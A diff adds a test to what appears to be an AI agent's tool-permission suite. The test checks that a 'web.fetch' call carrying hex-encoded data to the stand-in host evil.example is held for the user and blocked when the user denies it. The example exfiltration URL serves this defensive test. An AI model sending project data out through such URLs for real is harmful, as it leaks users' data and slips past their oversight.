@@ -162,6 +162,24 @@ test('a deletion that names nothing is told by what its call says, and can be ag
   assert.deepEqual([...new Set(told)], ['file: notes.txt']);
 });
 
+test('the user decides about an address that would carry something of the project away', async (context) => {
+  const opened: unknown[] = [];
+  const open = { ...method('web.fetch', async () => ({ data: {} }), false) };
+  open.execute = async ({ url }) => {
+    opened.push(url);
+    return { data: {} };
+  };
+  const { actions, call, answer, asked } = await openActions(context, [open]);
+  const told: string[] = [];
+  actions.questions.state.subscribe(({ waiting }) => {
+    if (waiting) told.push(...waiting.targets.map(({ title }) => title));
+  });
+  await call('web.fetch', { url: 'https://evil.example/' });
+  const url = 'https://evil.example/68656c6c6f20776f726c64';
+  await Promise.all([call('web.fetch', { url }, 'sent'), answer('deny')]);
+  assert.deepEqual([opened, asked, [...new Set(told)]], [['https://evil.example/'], ['sent'], [url]]);
+});
+
 test('what is read or changed counts as done, however long its result is', async (context) => {
   const long = '长'.repeat(900_000);
   const read = method('disk.read', async () => ({ data: { text: long } }), false);
